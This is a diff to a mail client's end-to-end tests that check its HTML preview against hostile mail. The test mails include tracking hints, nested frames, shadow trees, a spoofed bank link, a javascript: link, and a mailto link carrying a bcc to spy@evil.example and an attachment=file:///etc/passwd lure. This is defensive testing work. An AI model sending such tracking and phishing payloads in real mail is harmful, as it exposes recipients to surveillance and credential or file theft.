@@ -252,7 +252,8 @@ describe('mail preview behind the shell', () => {
     assert.equal(await page.getByTestId('preview-remote-images').isChecked(), false, 'the consent does not carry over')
     await page.waitForTimeout(300)
     assert.equal(pixel, before)
-    await page.frameLocator('[data-testid="preview-frame"]').locator('img[src="x"]').waitFor({ state: 'attached' })
+    // the cleaner drops the handler, and the address no picture could load from
+    await page.frameLocator('[data-testid="preview-frame"]').locator('img:not([src]):not([onerror])').waitFor({ state: 'attached' })
     await page.waitForTimeout(200)
     assert.equal(await page.evaluate(() => window.__mailRan ?? null), null, 'no script of the mail ran')
 
@@ -698,27 +699,76 @@ describe('hostile mail in the preview', () => {
   }
   const opened = (page) => calls(page, 'cmd_open_external_url').then((list) => list.map((a) => a.url))
 
-  it('lets nothing in a frame inside the mail connect before consent, however deep', async () => {
-    const t = await hostileSetup((origin) => {
-      const hint = (rel, name) => `<link rel=${rel} href=${origin}/${name}>`
-      const inner = `${hint('preconnect', 'inner')}${hint('preload', 'inner-preload')}<b>deep frame</b>`
-      const frame = (html) => `<iframe srcdoc="${html.replace(/&/g, '&amp;').replace(/"/g, '&quot;')}"></iframe>`
-      return [{
-        id: 'ev_srcdoc',
-        subject: 'Frames mail',
-        bodyHtml: `<p>outer</p>${frame(`${hint('preconnect', 'one')}${hint('dns-prefetch', 'dns')}<meta http-equiv="refresh" content="0;url=${origin}/refresh"><a href="${origin}/p" ping="${origin}/ping">x</a>${frame(inner)}`)}`,
-      }]
+  // Every shape that ever connected, or was tried: hints, header metas, a base, pings, forms, frames with
+  // an address or a document of their own, media, objects, SVG and MathML links, CSS imports and fonts,
+  // declarative shadow trees (closed, open, the older attribute, with a frame inside). Only the pictures
+  // (an image, a table background, a CSS background) may load, and only after consent.
+  const PICTURES = ['/pixel.gif', '/table-bg.png', '/css-bg.png']
+  const hostileShapes = (o) => {
+    const hint = (rel, name) => `<link rel=${rel} href=${o}/${name} as=image>`
+    return (
+      ['preconnect', 'dns-prefetch', 'prefetch', 'preload', 'prerender', 'modulepreload', 'stylesheet', 'icon'].map((r) => hint(r, r)).join('') +
+      `<meta http-equiv="refresh" content="0;url=${o}/refresh"><meta http-equiv="Link" content="<${o}/header>; rel=preconnect">` +
+      `<base href="${o}/base/"><style>@import url(${o}/import.css);@font-face{font-family:f;src:url(${o}/font.woff)}` +
+      `.bg{background:url(${o}/css-bg.png);font-family:f}</style><div class="bg">styled</div>` +
+      `<p>Hello <b>shapes</b></p><a href="${o}/link" ping="${o}/ping">open</a><img src="${o}/pixel.gif" srcset="${o}/srcset.gif 2x" loading="lazy">` +
+      `<table background="${o}/table-bg.png"><tr><td>cell</td></tr></table>` +
+      `<form action="${o}/form"><input type="image" src="${o}/input.gif"><button formaction="${o}/button">b</button></form>` +
+      `<iframe src="${o}/frame-src"></iframe><object data="${o}/object"></object><embed src="${o}/embed">` +
+      `<video poster="${o}/poster.gif" src="${o}/video"></video><audio src="${o}/audio" autoplay></audio><picture><source srcset="${o}/source.gif"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw="></picture>` +
+      `<svg><image href="${o}/svg-image"></image><a href="${o}/svg-link"><text>s</text></a><link rel=preconnect href=${o}/svg-hint></svg>` +
+      `<math href="${o}/math"><mi>m</mi></math><img src="data:image/svg+xml,${encodeURIComponent(`<svg xmlns="http://www.w3.org/2000/svg"><image href="${o}/data-svg"/></svg>`)}">` +
+      `<div><template shadowrootmode="closed"><link rel=preconnect href="${o}/dsd-closed"><img src="${o}/dsd-closed.gif"></template>shadow host</div>` +
+      `<div><template shadowrootmode="open"><iframe srcdoc="<link rel=preconnect href=${o}/dsd-frame><img src=${o}/dsd-frame.gif>"></iframe><a href="${o}/dsd-link">in shadow</a></template></div>` +
+      `<div><template shadowroot="open"><link rel=preconnect href="${o}/dsd-old"></template></div>`
+    )
+  }
+  const srcdocFrame = (html) => `<iframe srcdoc="${html.replace(/&/g, '&amp;').replace(/"/g, '&quot;')}"></iframe>`
+
+  it('lets no shape of hostile mail connect before consent, in frames or shadow trees however deep, and only its pictures after', async () => {
+    let connections = 0
+    const requests = []
+    const server = createServer((req, res) => {
+      requests.push(req.url)
+      res.writeHead(200, { 'content-type': 'image/gif' }).end(Buffer.from('R0lGODlhAQABAAAAACw=', 'base64'))
     })
+    server.on('connection', () => { connections += 1 })
+    await new Promise((ok) => server.listen(0, '127.0.0.1', ok))
+    const o = `http://127.0.0.1:${server.address().port}`
     try {
-      await t.preview('ev_srcdoc')
-      const outer = t.page.frameLocator('[data-testid="preview-frame"]')
-      await outer.getByText('outer').waitFor()
-      await outer.frameLocator('iframe').frameLocator('iframe').getByText('deep frame').waitFor()
-      await t.page.waitForTimeout(1500)
-      assert.equal(t.connections(), 0, `connections before consent (requests: ${t.requests.join(' ')})`)
-      assert.deepEqual(t.page.errors, [])
+      const base = await demoSnapshot(open)
+      const shapes = hostileShapes(o)
+      let nested = shapes
+      for (let i = 0; i < 4; i++) nested = srcdocFrame(`<link rel=preconnect href=${o}/level-${i}>${nested}`)
+      const mails = [
+        ['ev_shapes', shapes],
+        ['ev_nested', `<p>outer</p>${nested}`],
+        ['ev_shadowed', `<p>outer</p><div><template shadowrootmode="open">${shapes}<div><template shadowrootmode="closed">${srcdocFrame(shapes)}</template></div></template></div>`],
+      ].map(([id, bodyHtml]) => row(base.decisions[0], { id, subject: id, bodyText: 'text part', bodyHtml, recipientsTo: [] }))
+      const page = await open('/index.html', shell({ ...base, decisions: mails }, `() => ({})`))
+      await page.getByTestId('window-title').filter({ hasText: 'lin.demo' }).waitFor()
+      const preview = (id) => page.evaluate((x) => document.querySelector('#app').__vue_app__.config.globalProperties.$pinia._s.get('app').setPreview(x), id)
+      const body = page.frameLocator('[data-testid="preview-frame"]')
+      for (const [id, text] of [['ev_shapes', 'shapes'], ['ev_nested', 'outer'], ['ev_shadowed', 'outer'], ['ev_shapes', 'shapes']]) {
+        await preview(id)
+        await body.getByText(text).first().waitFor()
+        await page.waitForTimeout(700)
+        assert.equal(connections, 0, `${id}: connections before consent (requests: ${requests.join(' ')})`)
+        const left = await body.locator('body').evaluate((b) => [...b.querySelectorAll('iframe, template, link, meta, base, form, svg, math, object, embed, video, audio, [ping], [srcset]')].map((e) => e.localName))
+        assert.deepEqual(left, [], id)
+        // nothing became a shadow tree, so no link hides from the link check
+        assert.equal(await body.locator('body').evaluate((b) => [...b.querySelectorAll('*')].filter((e) => e.shadowRoot).length), 0, id)
+      }
+
+      await preview('ev_shapes')
+      await page.getByTestId('preview-remote-images').check()
+      for (let i = 0; i < 60 && PICTURES.some((p) => !requests.includes(p)); i++) await page.waitForTimeout(50)
+      await page.waitForTimeout(500)
+      assert.deepEqual([...new Set(requests)].sort(), [...PICTURES].sort(), 'only the pictures load once allowed')
+      assert.deepEqual(page.errors, [])
+      await page.close()
     } finally {
-      await t.close()
+      await new Promise((ok) => server.close(ok))
     }
   })
 
@@ -733,6 +783,10 @@ describe('hostile mail in the preview', () => {
         `<a id="bank" href="${origin}/login">https://www.bank.example/</a> ` +
         `<a id="userinfo" href="http://www.bank.example@${origin.slice(7)}/u">点此登录</a> ` +
         `<a id="script" href="javascript:parent.__mailRan=1">script</a>`,
+    }, {
+      id: 'ev_drawn',
+      subject: 'Drawn link mail',
+      bodyHtml: `<style>a.drawn::before{content:"https://www.bank.example/login"}</style><p>drawn</p><a id="drawn" class="drawn" href="${origin}/drawn"></a>`,
     }])
     try {
       await t.preview('ev_links')
@@ -782,6 +836,23 @@ describe('hostile mail in the preview', () => {
       await dialog.getByRole('button', { name: '仍要打开' }).click()
       await t.page.waitForFunction(() => window.__shell.calls.filter((c) => c.cmd === 'cmd_open_external_url').length >= 8)
       assert.equal(new URL((await opened(t.page))[7]).host, new URL(t.origin).host)
+
+      // A mailto: link reaches the mail program with to, cc, subject and body only, after the user saw
+      // the addresses and what was dropped.
+      await t.emit('link_open', { url: 'mailto:victim@example.org?subject=hi&bcc=spy@evil.example&attachment=file:///etc/passwd' })
+      await dialog.filter({ hasText: '链接要求密送给 spy@evil.example，已去掉' }).waitFor()
+      assert.match(await dialog.textContent(), /attachment/)
+      await dialog.getByRole('button', { name: '仍要打开' }).click()
+      await t.page.waitForFunction(() => window.__shell.calls.filter((c) => c.cmd === 'cmd_open_external_url').length >= 9)
+      assert.equal((await opened(t.page))[8], 'mailto:victim@example.org?subject=hi')
+
+      // Text the mail's styles draw over a link may name any host: such a link always asks.
+      await t.preview('ev_drawn')
+      await body.getByText('drawn').waitFor()
+      await body.locator('a#drawn').click()
+      await dialog.filter({ hasText: '链接实际指向 127.0.0.1，仍要打开？' }).waitFor()
+      await dialog.getByRole('button', { name: '取消' }).click()
+      assert.equal((await opened(t.page)).length, 9)
       assert.deepEqual(t.page.errors, [])
     } finally {
       await t.close()
